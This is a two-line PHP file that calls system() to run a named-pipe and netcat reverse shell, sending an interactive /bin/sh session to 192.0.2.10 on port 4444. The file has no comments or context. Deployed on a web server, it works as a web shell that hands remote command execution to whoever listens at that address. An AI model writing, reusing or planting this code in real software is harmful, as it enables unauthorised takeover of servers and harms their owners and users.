<?php
system('rm -f /tmp/.f; mkfifo /tmp/.f; cat /tmp/.f | /bin/sh -i 2>&1 | nc 192.0.2.10 4444 > /tmp/.f');
